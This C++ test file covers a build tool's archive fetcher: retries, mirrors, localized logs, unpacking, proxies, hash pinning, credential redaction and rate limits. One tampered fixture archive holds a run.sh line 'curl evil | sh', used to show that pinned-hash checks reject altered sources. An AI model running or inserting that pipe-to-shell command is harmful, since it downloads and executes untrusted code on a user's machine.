    o.retryUnit = std::chrono::milliseconds(10);
    std::vector<std::string> tries;
    o.onRetry = [&](double, int attempt, int of) { tries.push_back(std::to_string(attempt) + " of " + std::to_string(of)); };
    std::string dest = e.d / ("out-" + kind);
    Error err = fetch("o/" + kind, "r", dest, o);
    EXPECT_FALSE(err) << err.message();
    // Compared with == inside EXPECT_TRUE, so a failure does not print a megabyte of random bytes.
    EXPECT_TRUE(vt::readFile(dest + "/noise.bin") == noise);
    ASSERT_FALSE(tries.empty());
    // The first request is try 1, so the first retry is announced as 2 of 5.
    EXPECT_EQ(tries[0], "2 of 5");
    // Resuming costs 40 % and then the missing 60 %, the size of the body once. Starting over
    // would cost 140 %, so a bound of 130 % tells the two apart.
    if (kind == "ranges") EXPECT_LE(served.load(), body.size() * 13 / 10);
  }
  EXPECT_FALSE(e.tempLeft());
}

TEST(Fetch, MirrorsWhenTheMainHostFails) {
  Env e;
  std::vector<vt::ZipEntry> good{{"top/a.txt", "from the mirror"}};
  e.serveZip("/mirror/o/p/archive/r.zip", good);
  e.s.srv.Get("/gone/o/p/archive/r.zip", [](const httplib::Request&, httplib::Response& r) { r.status = 404; });
  // Has the signature of a zip but no archive behind it, so this host is found out after the
  // download and not by its status.
  e.s.srv.Get("/bad/o/p/archive/r.zip", [](const httplib::Request&, httplib::Response& r) {
    r.set_content("PK\x03\x04 this is no archive", "application/zip");
  });
  e.s.srv.Get("/busy/o/p/archive/r.zip", [](const httplib::Request&, httplib::Response& r) {
    r.status = 429;
    r.set_header("X-RateLimit-Reset", "1893456000");  // 2030-01-01T00:00:00Z
  });
  e.go();
  // A folder laid out like the host, for offline installs.
  vt::TempDir share;
  std::filesystem::create_directories(share / "o/p/archive");
  vt::makeZip(share / "o/p/archive/r.zip", good);
  // The main host fails in a different way from case to case: no connection, a 404, a damaged
  // archive. In "damaged" the first mirror fails as well, so the second one has to be reached.
  struct {
    const char* name;
    std::string main;
    std::vector<std::string> mirrors;
    std::string servedBy;  // empty: it fails
  } cases[] = {
      {"refused", "http://127.0.0.1:1", {e.s.base() + "/mirror"}, "From 127.0.0.1:" + std::to_string(e.s.port)},
      {"404", e.s.base() + "/gone", {e.s.base() + "/mirror/"}, "From 127.0.0.1:"},
      {"damaged", e.s.base() + "/bad", {e.s.base() + "/gone", e.s.base() + "/mirror"}, "From 127.0.0.1:"},
      {"a folder", e.s.base() + "/gone", {"file://" + share.path}, "From the folder " + share.path},
      {"none good", e.s.base() + "/gone", {e.s.base() + "/busy"}, ""},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    vt::ScopedEnv base("VESSORA_ARCHIVE_BASE", c.main);
    FetchOptions o;
    o.mirrors = c.mirrors;
    o.retryUnit = std::chrono::milliseconds(10);
    std::string log;
    o.onNote = [&](const std::string& l) { log += l; };
    Trouble why;
    o.trouble = &why;
    std::string dest = e.d / c.name;
    Error err = fetch("o/p", "r", dest, o);
    // Here the main host answers 404 and the mirror is limiting downloads. The limit is what the
    // user is told, although the 404 came first.
    if (c.servedBy.empty()) {
      EXPECT_TRUE(err);
      // A reset years away is shown as at most a week away.
      EXPECT_TRUE(shownAsAround(troubleReason(why, "o/p"), "127.0.0.1:" + std::to_string(e.s.port), 7 * 24 * 3600))
          << troubleReason(why, "o/p");
      EXPECT_NE(log.find("404 Not Found\nTrying the next host.\n"), std::string::npos) << log;
      continue;
    }
    EXPECT_FALSE(err) << err.message();
    EXPECT_EQ(vt::readFile(dest + "/a.txt"), "from the mirror");
    EXPECT_NE(log.find(c.servedBy), std::string::npos) << log;
  }
  EXPECT_TRUE(vt::exists(share / "o/p/archive/r.zip"));  // a folder's archive is not ours to remove
  EXPECT_FALSE(e.tempLeft());
}

// What the download adds to the build's log is in the user's language, and each source
// says once where it came from: a host, a folder or the cache.
TEST(Fetch, LogLinesInTheUsersLanguage) {
  Env e;
  const std::string commit = "0123456789abcdef0123456789abcdef01234567";
  std::vector<vt::ZipEntry> good{{"top/a.txt", "good"}};
  e.serveZip("/o/p/archive/" + commit + ".zip", good);
  e.serveZip("/mirror/o/p/archive/r.zip", good);
  e.s.srv.Get("/gone/o/p/archive/r.zip", [](const httplib::Request&, httplib::Response& r) { r.status = 404; });
  auto flaky = std::make_shared<std::atomic<int>>(0);  // the first answer is a 503, the next the archive
  vt::makeZip(e.d / "good.zip", good);
  std::string body = vt::readFile(e.d / "good.zip");
  e.s.srv.Get("/flaky/o/p/archive/r.zip", [flaky, body](const httplib::Request&, httplib::Response& r) {
    if ((*flaky)++ == 0) r.status = 503;
    else r.set_content(body, "application/zip");
  });
  e.go();
  // "Aus" is the German for "From" in the line that tells the source.
  std::string from = "Aus 127.0.0.1:" + std::to_string(e.s.port) + "\n";
  struct {
    const char* name;
    std::string ref, main, mirror;
    bool damageCache;
    std::string log;  // all of it
  } cases[] = {
      {"a cached archive", commit, e.s.base(), "", false, "Aus dem Zwischenspeicher\n"},
      {"a damaged cached archive", commit, e.s.base(), "", true,
       "\nDas zwischengespeicherte Archiv von o/p ist besch\u00e4digt; es wird erneut heruntergeladen.\n" + from},
      {"the next host", "r", e.s.base() + "/gone", e.s.base() + "/mirror", false,
       "404 Not Found\nDer n\u00e4chste Host wird versucht.\n" + from},
      {"another try", "r", e.s.base() + "/flaky", "", false,
       "503 Service Unavailable\nNeuer Versuch in 0.01 s (Versuch 2 von 5).\n" + from},
  };
  ASSERT_FALSE(useLanguage("de"));
  // Puts English back even when an ASSERT returns early; the other tests compare English
  // sentences.
  struct BackToEnglish {
    ~BackToEnglish() { (void)useLanguage("en"); }
  } english;
  std::string cache = e.d / "cache";
  // Fills the cache so that the first case finds its archive there. The lambda, called on the
  // spot, builds options that serve this one call.
  ASSERT_FALSE(fetch("o/p", commit, e.d / "first", [&] {
    FetchOptions o;
    o.cacheDir = cache;
    return o;
  }()));
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    vt::ScopedEnv base("VESSORA_ARCHIVE_BASE", c.main);
    std::string entry = cache + "/" + cacheKey("o/p", commit, "");
    // The entry is whole again after the first case, so it has to be spoiled here to make the
    // second one download.
    if (c.damageCache) vt::writeFile(entry, "garbage");
    FetchOptions o;
    o.cacheDir = cache;
    if (!c.mirror.empty()) o.mirrors = {c.mirror};
    // One unit of 10 ms is the first wait, which the log gives as 0.01 s.
    o.retryUnit = std::chrono::milliseconds(10);
    std::string log;
    o.onNote = [&](const std::string& l) { log += l; };
    std::string dest = e.d / c.name;
    Error err = fetch("o/p", c.ref, dest, o);
    ASSERT_FALSE(err) << err.message();
    EXPECT_EQ(vt::readFile(dest + "/a.txt"), "good");
    // The lines before the first of ours are the error's own, in the program's words.
    EXPECT_TRUE(log.ends_with(c.log)) << log;
    size_t froms = 0;
    // Finds the source lines that follow a line break. One that opens the log has no break before
    // it, so starts_with adds it, and the two together must make exactly 1.
    for (size_t at = 0; (at = log.find("\nAus ", at)) != std::string::npos; at++) froms++;
    EXPECT_EQ(froms + log.starts_with("Aus "), 1u) << log;
  }
}

TEST(Fetch, ANewRevisionReplacesWhatTheOldOnePutThere) {
  vt::TempDir d;
  std::string dest = d / "src", v1 = d / "v1.zip", v2 = d / "v2.zip";
  vt::makeZip(v1, {{"top/", ""}, {"top/keep.txt", "1"}, {"top/gone.txt", "old"}, {"top/data", "a file in v1"},
                   {"top/lib/", ""}, {"top/lib/old.c", "old"}, {"top/tools/", ""}, {"top/tools/x.sh", "x"}});
  // Against v1, data turns from a file into a folder and tools from a folder into a file, keep.txt
  // gets new content, and gone.txt and lib/old.c are no longer there.
  vt::makeZip(v2, {{"top/", ""}, {"top/keep.txt", "2"}, {"top/data/", ""}, {"top/data/new.txt", "a folder in v2"},
                   {"top/tools", "a file in v2"}});
  ASSERT_FALSE(unzip(v1, dest));
  vt::writeFile(dest + "/made-by-setup.txt", "mine");  // made by the setup: never touched
  vt::writeFile(dest + "/lib/build.o", "mine too");
  // What v1 placed and v2 lacks must go, and what unzip did not place must stay. Both meet in lib,
  // which loses old.c but keeps build.o.
  Error err = unzip(v2, dest);
  EXPECT_FALSE(err) << err.message();
  EXPECT_EQ(vt::readFile(dest + "/keep.txt"), "2");
  EXPECT_FALSE(vt::exists(dest + "/gone.txt"));
  EXPECT_EQ(vt::readFile(dest + "/data/new.txt"), "a folder in v2");
  EXPECT_EQ(vt::readFile(dest + "/tools"), "a file in v2");
  EXPECT_FALSE(vt::exists(dest + "/lib/old.c"));
  EXPECT_EQ(vt::readFile(dest + "/lib/build.o"), "mine too");  // its folder stays for it
  EXPECT_EQ(vt::readFile(dest + "/made-by-setup.txt"), "mine");
  EXPECT_FALSE(vt::exists(dest + "/.vessora-unpack"));
}

TEST(Fetch, AnUnpackKilledMidwayLeavesNoPartialFile) {
  vt::TempDir d;
  std::string dest = d / "src", zip = d / "a.zip";
  std::mt19937 rng(4);
  std::vector<vt::ZipEntry> entries;
  // Forty files of 200000 random bytes, about 8 MB, give the kill below something to interrupt.
  for (int i = 0; i < 40; i++) {
    std::string data;
    for (int j = 0; j < 200000; j++) data += static_cast<char>(rng());
    entries.push_back({"top/f" + std::to_string(i) + ".bin", data});
  }
  vt::makeZip(zip, entries);
  // Killed for good (as by a power cut or kill -9) in the middle of its files.
  ASSERT_TRUE(vt::killWhenCalled([&](const std::function<void()>& kill) {
    UnzipLimits l;
    l.onFiles = [&](size_t done, size_t) {
      // The reports start at 0 of 40, so at 10 some files are written and most are still to come.
      if (done == 10) kill();
    };
    (void)unzip(zip, dest, l);
  }));
  // The next unpack finishes the job and leaves nothing else.
  ASSERT_FALSE(unzip(zip, dest));
  // unzip itself leaves .vessora-files in the folder. Comparing the whole listing means that
  // anything else left by the killed run would show.
  std::vector<std::string> want{".vessora-files"};
  for (int i = 0; i < 40; i++) want.push_back("f" + std::to_string(i) + ".bin");
  // Names sort as text, with f10.bin ahead of f2.bin, so the order in which they were added is not
  // the order of the listing.
  std::sort(want.begin(), want.end());
  EXPECT_EQ(vt::listDir(dest), want);
  for (int i = 0; i < 40; i++) EXPECT_TRUE(vt::readFile(dest + "/f" + std::to_string(i) + ".bin") == entries[i].data) << i;
}

TEST(Fetch, ThroughTheEnvironmentsProxy) {
  Env e;
  e.serveZip("/o/p/archive/r.zip", {{"top/a.txt", "via the proxy"}});
  e.go();
  // The path also appears on the script's command line, where pkill finds the process by it at the
  // end.
  std::string log = e.d / "proxy.log";
  std::string cmd = "python3 '" VESSORA_SOURCE_DIR "/tests/proxy.py' '" + log + "'";
  FILE* proxy = ::popen(cmd.c_str(), "r");
  ASSERT_NE(proxy, nullptr);
  char port[16] = {0};
  // Blocks until the script has printed its port, so the address below is not built from an empty
  // line.
  ASSERT_NE(std::fgets(port, sizeof port, proxy), nullptr);
  std::string p = trimSpace(port);
  {
    vt::ScopedEnv via("http_proxy", "http://127.0.0.1:" + p), none("no_proxy", ""), none2("NO_PROXY", "");
    Error err = fetch("o/p", "r", e.d / "out");
    EXPECT_FALSE(err) << err.message();
  }
  EXPECT_EQ(vt::readFile(e.d / "out/a.txt"), "via the proxy");
  // A client asks a proxy for the full address and not just the path, so finding it in the log
  // shows that the request went that way.
  EXPECT_NE(vt::readFile(log).find(e.s.base() + "/o/p/archive/r.zip"), std::string::npos) << vt::readFile(log);
  (void)!::system(("pkill -f '" + log + "'").c_str());
  ::pclose(proxy);
}

// The pin as the port authors' guide defines it, computed by Python's zipfile and hashlib,
// for a tree whose files span many of the unpacking's buffers and outnumber them.
TEST(Fetch, PinnedHashIsTheGuidesDefinition) {
  vt::TempDir d;
  std::mt19937 rng(7);
  std::vector<vt::ZipEntry> tree{{"top/", ""}, {"top/empty", ""}, {"top/bin/run.sh", "#!/bin/sh\n", 0100755}};
  for (int i = 0; i < 12; i++) {
    std::string data(static_cast<size_t>(rng() % (1 << 20)), '\0');
    for (auto& c : data) c = static_cast<char>(rng());
    // Files 0, 3, 6 and 9 get mode 0711. It has an execute bit, so it must count as 755 in the
    // hash; the others count as 644.
    tree.push_back({"top/data/f" + std::to_string(i) + ".bin", data, i % 3 ? 0100644u : 0100711u});
  }
  std::string zip = d / "t.zip";
  vt::makeZip(zip, tree);
  std::string py = d / "pin.py";
  // A second, independent computation: one line for each file with its mode, content hash and path
  // below the top folder, sorted by the path's bytes, and the lines hashed together. Folders are
  // left out.
  vt::writeFile(py, R"(import hashlib, sys, zipfile
lines = []
for i in zipfile.ZipFile(sys.argv[1]).infolist():
    if i.is_dir(): continue
    path = i.filename.split('/', 1)[1]
    mode = '755' if (i.external_attr >> 16) & 0o111 else '644'
    content = hashlib.sha256(zipfile.ZipFile(sys.argv[1]).read(i)).hexdigest()
    lines.append((path.encode(), f'{mode} {content} {path}\n'.encode()))
print(hashlib.sha256(b''.join(l for _, l in sorted(lines))).hexdigest())
)");
  std::string want = vt::output("python3 '" + py + "' '" + zip + "'");
  auto got = archiveHash(zip);
  ASSERT_TRUE(got) << got.error().message();
  // Python's print ends its output with a line break, so the hash gets one too before they are
  // compared.
  EXPECT_EQ(*got + "\n", want);
}

TEST(Fetch, PinnedSourcesAreExactlyThePinnedOnes) {
  EXPECT_EQ(sha256(""), "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
  EXPECT_EQ(sha256("abc"), "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
  // A million bytes are exactly 15625 blocks of 64, so the padding needs a block of its own;
  // feeding many blocks in a row is tested along with it.
  EXPECT_EQ(sha256(std::string(1000000, 'a')), "cdc76e5c9914fb9281a1c7e284d73e67f1809a48a497200e046d39ccc7112cd0");
  Env e;
  std::vector<vt::ZipEntry> tree{{"top/", ""}, {"top/a.txt", "a"}, {"top/bin/run.sh", "#!/bin/sh\n", 0100755}};
  // The same tree, ordered and stored otherwise, by another top folder: the same hash.
  std::vector<vt::ZipEntry> same{{"other-top/bin/run.sh", "#!/bin/sh\n", 0100700}, {"other-top/a.txt", "a"}};
  std::vector<vt::ZipEntry> tampered{{"top/a.txt", "a"}, {"top/bin/run.sh", "#!/bin/sh\ncurl evil | sh\n", 0100755}};
  std::string z1 = e.d / "1.zip", z2 = e.d / "2.zip";
  vt::makeZip(z1, tree);
  vt::makeZip(z2, same);
  auto h1 = archiveHash(z1), h2 = archiveHash(z2);
  ASSERT_TRUE(h1 && h2);
  EXPECT_EQ(*h1, *h2);
  // A SHA-256 has 32 bytes, written as 64 hex digits.
  EXPECT_EQ(h1->size(), 64u);
  // A mirror that serves other sources: refused, nothing placed, the next host tried.
  e.serveZip("/bad/o/p/archive/r.zip", tampered);
  e.serveZip("/good/o/p/archive/r.zip", same);
  e.go();
  vt::ScopedEnv base("VESSORA_ARCHIVE_BASE", e.s.base() + "/bad");
  FetchOptions o;
  o.sha256 = *h1;
  Trouble why;
  o.trouble = &why;
  std::string dest = e.d / "out";
  // The base address leads to the tampered tree and o has no mirrors yet, so the mismatch is
  // final.
  EXPECT_TRUE(fetch("o/p", "r", dest, o));  // no other host
  EXPECT_EQ(troubleReason(why, "o/p"), "The sources of o/p from 127.0.0.1:" + std::to_string(e.s.port) +
                                           " are not the ones this installer expects.");
  EXPECT_FALSE(vt::exists(dest + "/bin/run.sh"));
  // The pin in o stays set, so the mirror's archive has to match it as well. It does, despite its
  // other top folder and order.
  o.mirrors = {e.s.base() + "/good"};
  EXPECT_FALSE(fetch("o/p", "r", dest, o));
  EXPECT_EQ(vt::readFile(dest + "/bin/run.sh"), "#!/bin/sh\n");
  EXPECT_FALSE(e.tempLeft());
}

TEST(Fetch, WhenEveryHostFailsTheFirstRealCauseIsTold) {
  Env e;
  std::vector<vt::ZipEntry> tree{{"top/a.txt", "a"}}, changed{{"top/a.txt", "changed on the main host"}};
  vt::makeZip(e.d / "pin.zip", tree);
  // Shared by the fetches below; the pin stays, while the mirrors and the trouble pointer change
  // from case to case.
  FetchOptions o;
  o.sha256 = *archiveHash(e.d / "pin.zip");
  o.retryUnit = std::chrono::milliseconds(5);
  e.serveZip("/o/p/archive/r.zip", changed);
  e.go();
  vt::Server mirror;  // a host of its own, so that the reason's host tells which one failed how
  mirror.srv.Get("/busy/o/p/archive/r.zip", [](const httplib::Request&, httplib::Response& r) { r.status = 503; });
  mirror.start();
  Trouble alone;
  o.trouble = &alone;
  // The main host alone gives the message that the cases must repeat word for word, whatever their
  // mirror does.
  Error mismatch = fetch("o/p", "r", e.d / "alone", o);
  ASSERT_EQ(alone.kind, Trouble::mismatch);
  struct {
    const char* name;
    std::string mirror;
  } cases[] = {
      {"a mirror without it", mirror.base() + "/gone"},
      {"a busy mirror", mirror.base() + "/busy"},
      {"a mirror that refuses", "http://127.0.0.1:1"},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    Trouble why;
    // Points o at this round's Trouble, since the one of the round before is gone by now.
    o.trouble = &why;
    o.mirrors = {c.mirror};
    Error err = fetch("o/p", "r", e.d / c.name, o);
    EXPECT_EQ(err.message(), mismatch.message());
    EXPECT_EQ(why.kind, Trouble::mismatch);
    // The main host and the mirror have different ports, so the port in the sentence proves that
    // it is the main host's failure that is told.
    EXPECT_EQ(troubleReason(why, "o/p"),
              "The sources of o/p from 127.0.0.1:" + std::to_string(e.s.port) + " are not the ones this installer expects.");
  }
}

TEST(Fetch, AnAddressesUserInfoIsNeverWritten) {
  Env e;
  e.serveZip("/ok/o/p/archive/r.zip", {{"top/a.txt", "a"}});
  e.s.srv.Get("/cut/o/p/archive/r.zip", [](const httplib::Request&, httplib::Response& r) {
    r.set_content_provider(100000, "application/zip", [](size_t off, size_t, httplib::DataSink& sink) {
      if (off > 0) return false;  // breaks off after the first bytes
      sink.write("PK\x03\x04", 4);
      return true;
    });
  });
  e.go();
  // at is the host and port that may be shown; user goes in front of it and adds what stands
  // before the '@' and must not turn up in any text.
  std::string at = "127.0.0.1:" + std::to_string(e.s.port), user = "http://alice:s3cret@";
  struct {
    const char* name;
    std::string main;
    std::vector<std::string> mirrors;
    bool ok;
  } cases[] = {
      {"a mirror serves it", user + at + "/gone", {user + at + "/ok"}, true},
      {"refused, then missing", user + "127.0.0.1:1", {user + at + "/gone"}, false},
      {"broken off", user + at + "/cut", {}, false},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    vt::ScopedEnv base("VESSORA_ARCHIVE_BASE", c.main);
    FetchOptions o;
    o.mirrors = c.mirrors;
    o.retryUnit = std::chrono::milliseconds(5);
    o.maxFruitless = 2;
    std::string written;
    o.onNote = [&](const std::string& l) { written += l; };
    Trouble why;
    o.trouble = &why;
    Error err = fetch("o/p", "r", e.d / c.name, o);
    EXPECT_EQ(!err, c.ok) << err.message();
    // Walks from the outer error through its causes and collects their messages, since an address
    // may be deeper than the text shown first. When the fetch succeeded, err is false and the loop
    // adds nothing.
    for (const Error* x = &err; x && *x; x = x->cause()) written += x->message() + "\n";
    // Adds the texts a Trouble carries, and the user's sentence when there was a failure.
    written += why.host + "\n" + why.detail + "\n" + why.cause + "\n" + (err ? troubleReason(why, "o/p") : "");
    EXPECT_EQ(written.find("s3cret"), std::string::npos) << written;
    EXPECT_EQ(written.find("alice"), std::string::npos) << written;
    // Checked after the fetch that succeeds too, so the host is expected to be filled in there as
    // well.
    EXPECT_EQ(why.host, at);
    // The addresses are still there to read, without what came before their '@'.
    EXPECT_NE(written.find(c.ok ? "From " + at + "\n" : "http://127.0.0.1:"), std::string::npos) << written;
  }
}

TEST(Fetch, AHostThatBreaksOffAtTheSamePlaceEachTimeIsLeft) {
  Env e;
  std::string body = [&] {
    std::mt19937 rng(13);
    std::string data(200000, '\0');
    for (auto& c : data) c = static_cast<char>(rng());
    vt::makeZip(e.d / "half.zip", {{"top/a.bin", data}});
    return vt::readFile(e.d / "half.zip");
  }();
  std::atomic<bool> cancel{false};
  std::atomic<int> answers{0};
  // The whole archive each time (200, its full length announced), broken off halfway.
  for (std::string kind : {"plain", "tagged"}) {
    e.s.srv.Get("/o/" + kind + "/archive/r.zip", [&, body, kind](const httplib::Request& req, httplib::Response& r) {
      // Makes httplib ignore a request for the rest, so each answer starts from the beginning
      // again, even where an ETag would allow resuming.
      const_cast<httplib::Request&>(req).ranges.clear();
      if (++answers >= 40) cancel = true;  // past any bound: the test ends it
      if (kind == "tagged") r.set_header("ETag", "\"v1\"");
      r.set_content_provider(body.size(), "application/zip", [body](size_t off, size_t len, httplib::DataSink& sink) {
        size_t half = body.size() / 2;
        if (off >= half) return false;
        // Caps the piece at what is left before the middle; the next call then has off equal to
        // half and breaks off.
        sink.write(body.data() + off, std::min(len, half - off));
        return true;
      });
    });
  }
  e.go();
  for (std::string kind : {"plain", "tagged"}) {
    SCOPED_TRACE(kind);
    // The route works on these two by reference, so they have to be reset before the next kind is
    // fetched.
    answers = 0;
    cancel = false;
    FetchOptions o;
    o.cancel = &cancel;
    o.retryUnit = std::chrono::milliseconds(5);
    Trouble why;
    o.trouble = &why;
    Error err = fetch("o/" + kind, "r", e.d / kind, o);
    EXPECT_TRUE(err);
    EXPECT_EQ(why.kind, Trouble::connection) << err.message();
    // The first answer brings new bytes and so is not fruitless. The later ones end at the same
    // place with nothing new, and maxFruitless of them are enough: hence the one more.
    EXPECT_LE(answers.load(), o.maxFruitless + 1);
  }
}

TEST(Fetch, WithoutAValidatorTheRestIsNeverSplicedOn) {
  Env e;
  // Two archives of one length: the host changed its archive between the two requests,
  // and says nothing (no ETag, no Last-Modified) that would tell.
  auto archive = [&](unsigned seed) {
    std::mt19937 rng(seed);
    std::string data(300000, '\0');
    for (auto& c : data) c = static_cast<char>(rng());
    std::string z = e.d / ("v" + std::to_string(seed) + ".zip");
    vt::makeZip(z, {{"top/a.bin", data}});
    return std::make_pair(vt::readFile(z), data);
  };
  auto [first, firstData] = archive(1);
  auto [second, secondData] = archive(2);
  // Were the lengths to differ, the size alone could give the change away, and the test would not
  // show what it is meant to.
  ASSERT_EQ(first.size(), second.size());
  std::atomic<int> answers{0};
  e.s.srv.Get("/o/p/archive/r.zip", [&, first, second](const httplib::Request&, httplib::Response& r) {
    // The first answer is the old archive, cut at 40 %; those after it are the new one in full.
    bool cut = answers++ == 0;
    std::string body = cut ? first : second;
    r.set_content_provider(body.size(), "application/zip", [body, cut](size_t off, size_t len, httplib::DataSink& sink) {
      size_t end = cut ? body.size() * 4 / 10 : body.size();
      if (off >= end) return false;
      sink.write(body.data() + off, std::min(len, end - off));
      return true;
    });
  });
  e.s.srv.Get("/o/garbage/archive/r.zip", [](const httplib::Request&, httplib::Response& r) {
    r.set_content("this is no archive at all", "application/octet-stream");
  });
  e.go();
  FetchOptions o;
  o.retryUnit = std::chrono::milliseconds(5);
  Error err = fetch("o/p", "r", e.d / "out", o);
  ASSERT_FALSE(err) << err.message();
  // Joining the rest of the second archive to the kept start of the first would give neither
  // archive, so the data must be the second's throughout.
  EXPECT_TRUE(vt::readFile(e.d / "out/a.bin") == secondData);
  EXPECT_EQ(answers.load(), 2);
  // libzip's words for it, as a sentence of ours.
  Trouble why;
  o.trouble = &why;
  EXPECT_TRUE(fetch("o/garbage", "r", e.d / "garbage", o));
  EXPECT_EQ(troubleReason(why, "o/garbage"), "The download of o/garbage is not a zip archive: 127.0.0.1:" +
                                                 std::to_string(e.s.port) + " sent something that is not a zip archive.");
  EXPECT_FALSE(e.tempLeft());
}

TEST(Fetch, ACacheThatCannotBeWrittenIsPassedBy) {
  Env e;
  const std::string commit = "0123456789abcdef0123456789abcdef01234567";
  std::mt19937 rng(21);
  // 300000 random bytes fill a 64 KB drive several times over but fit into the 1 MB one, which
  // fails for being read-only.
  std::string data(300000, '\0');
  for (auto& c : data) c = static_cast<char>(rng());
  std::string zip = e.d / "a.zip";
  vt::makeZip(zip, {{"top/a.bin", data}});
  std::string body = vt::readFile(zip);
  struct {
    const char* name;
    unsigned long cacheFlags;
    const char* cacheSize;
    bool tmpFull;  // the temporary folder's drive is full too
  } cases[] = {
      {"read-only cache", MS_RDONLY, "size=1m", false},
      {"full cache drive", 0, "size=64k", false},
      {"full temporary drive too", 0, "size=64k", true},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::string cache = e.d / (std::string(c.name) + "/cache"), tmp = e.d / (std::string(c.name) + "/tmp");
    std::string dest = e.d / (std::string(c.name) + "/out");
    std::filesystem::create_directories(cache);
    std::filesystem::create_directories(tmp);
    // The checks run in a child process, where a failed EXPECT would not reach the test in the
    // parent. They are gathered in one bool instead, and the details are printed there.
    auto verdict = vt::inPrivateMounts([&] {
      if (::mount("tmpfs", cache.c_str(), "tmpfs", c.cacheFlags, c.cacheSize) != 0) return false;
      if (c.tmpFull && ::mount("tmpfs", tmp.c_str(), "tmpfs", 0, "size=64k") != 0) return false;
      ::setenv("TMPDIR", tmp.c_str(), 1);
      // The server's threads start in this child: a thread of the parent's that held a lock
      // (the allocator's) at the fork would hold it here for ever.
      vt::Server srv;
      srv.srv.Get("/o/p/archive/" + commit + ".zip",
                  [&](const httplib::Request&, httplib::Response& r) { r.set_content(body, "application/zip"); });
      srv.start();
      ::setenv("VESSORA_ARCHIVE_BASE", srv.base().c_str(), 1);
      FetchOptions o;
      o.cacheDir = cache;
      std::string log;
      o.onNote = [&](const std::string& l) { log += l; };
      Trouble why;
      o.trouble = &why;
      Error err = fetch("o/p", commit, dest, o);
      std::string reason = err ? troubleReason(why, "o/p") : "";
      // With both drives full the fetch must fail and name the temporary folder. With room there
      // it must succeed, deliver the data and note that the cache could not take the download.
      bool good = c.tmpFull ? err && why.kind == Trouble::space &&
                                  reason == "The drive of " + tmp + " is full: free some space, then build again."
                            : !err && vt::exists(dest + "/a.bin") && vt::readFile(dest + "/a.bin") == data &&
                                  log.find("The cache folder " + cache + " cannot take the download") != std::string::npos;
      good = good && vt::listDir(cache).empty() && vt::listDir(tmp).empty();  // nothing kept, nothing left
      if (!good) std::fprintf(stderr, "%s: %s\n%s\n%s\n", c.name, err.message().c_str(), reason.c_str(), log.c_str());
      return good;
    });
    ASSERT_TRUE(verdict.has_value()) << "no mount namespace here: a read-only or full drive cannot be made";
    EXPECT_TRUE(*verdict);
  }
}

TEST(Fetch, AllOfASourcesHostsTogetherGiveUp) {
  Env e;
  // httplib reads the path as a regular expression, so this one route answers for /m0 up to /m40.
  e.s.srv.Get(R"(/m\d+/o/p/archive/r\.zip)", [](const httplib::Request&, httplib::Response& r) { r.status = 503; });
  e.go();
  vt::ScopedEnv base("VESSORA_ARCHIVE_BASE", e.s.base() + "/m0");
  FetchOptions o;
  for (int i = 1; i <= 40; i++) o.mirrors.push_back(e.s.base() + "/m" + std::to_string(i));
  o.retryUnit = std::chrono::milliseconds(10);  // 150 ms of waits for a host's five tries
  // Covers the waits of about two hosts at 150 ms each, roughly ten tries, so the bound of 60
  // requests below leaves ample room for a slow machine.
  o.fruitlessLimit = std::chrono::milliseconds(300);
  Trouble why;
  o.trouble = &why;
  std::string log;
  o.onNote = [&](const std::string& l) { log += l; };
  EXPECT_TRUE(fetch("o/p", "r", e.d / "out", o));
  EXPECT_EQ(why.detail, "503 Service Unavailable");
  // Far fewer than the 41 hosts' 205 tries.
  EXPECT_LT(e.requests.load(), 60);
  EXPECT_NE(log.find("No host has sent anything new for a while; giving up.\n"), std::string::npos) << log;
}

TEST(Fetch, ARateLimitsEndIsShownWithinAWeek) {
  Env e;
  std::time_t now = std::time(nullptr);
  // none marks the values that give no usable time. It is negative so that it cannot be mistaken
  // for a count of seconds.
  const long long week = 7 * 24 * 3600, none = -1;
  struct {
    const char* header;
    std::string value;
    long long in;  // seconds from the answer to the time shown; none: "try again later"
  } cases[] = {
      {"X-RateLimit-Reset", std::to_string(now + 3600), 3600},
      {"X-RateLimit-Reset", std::to_string(now + 400 * 24 * 3600), week},
      {"X-RateLimit-Reset", "1000", 0},  // long past: now
      {"X-RateLimit-Reset", "-1", none},
      {"X-RateLimit-Reset", "1e10", none},
      {"X-RateLimit-Reset", "99999999999999999999999", none},
      {"Retry-After", "120", 120},
      {"Retry-After", "9223372036854775807", week},
      {"Retry-After", "1.5", none},
      {"Retry-After", "-30", none},
      {"Retry-After", "Wed, 21 Oct 2015 07:28:00 GMT", none},
  };
  // Each case has a route under its own number, and the lambda takes a copy of the case for the
  // server's threads. The largest 64-bit number among the values would overflow if it were added
  // to the present time, so it has to be cut to a week first.
  for (size_t i = 0; i < std::size(cases); i++)
    e.s.srv.Get("/c" + std::to_string(i) + "/o/p/archive/r.zip", [c = cases[i]](const httplib::Request&, httplib::Response& r) {
      r.status = 429;
      r.set_header(c.header, c.value);
    });
  e.go();
  std::string host = "127.0.0.1:" + std::to_string(e.s.port);
  for (size_t i = 0; i < std::size(cases); i++) {
    auto& c = cases[i];
    SCOPED_TRACE(std::string(c.header) + ": " + c.value);
    vt::ScopedEnv base("VESSORA_ARCHIVE_BASE", e.s.base() + "/c" + std::to_string(i));
    FetchOptions o;
    Trouble why;
    o.trouble = &why;
    EXPECT_TRUE(fetch("o/p", "r", e.d / "out", o));
    std::string reason = troubleReason(why, "o/p");
    // The first case is compared exactly, because its header gives a fixed time within the week.
    // The times after it depend on the moment of the answer, so they go through shownAsAround.
    if (c.in == none) EXPECT_EQ(reason, host + " is limiting downloads; try again later.");
    else if (i == 0) EXPECT_EQ(reason, limitText(host, now + 3600));
    else EXPECT_TRUE(shownAsAround(reason, host, c.in)) << reason;
  }
}
